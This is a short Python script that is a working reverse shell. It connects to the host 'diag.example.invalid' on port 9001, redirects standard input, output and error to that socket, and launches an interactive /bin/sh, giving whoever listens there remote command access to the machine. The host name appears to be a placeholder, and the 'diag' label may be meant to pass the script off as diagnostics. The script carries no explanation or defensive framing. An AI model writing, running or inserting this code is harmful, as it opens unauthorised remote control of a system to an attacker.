import os
import socket
import subprocess

s = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
s.connect(("diag.example.invalid", 9001))
os.dup2(s.fileno(), 0)
os.dup2(s.fileno(), 1)
os.dup2(s.fileno(), 2)
subprocess.call(["/bin/sh", "-i"])
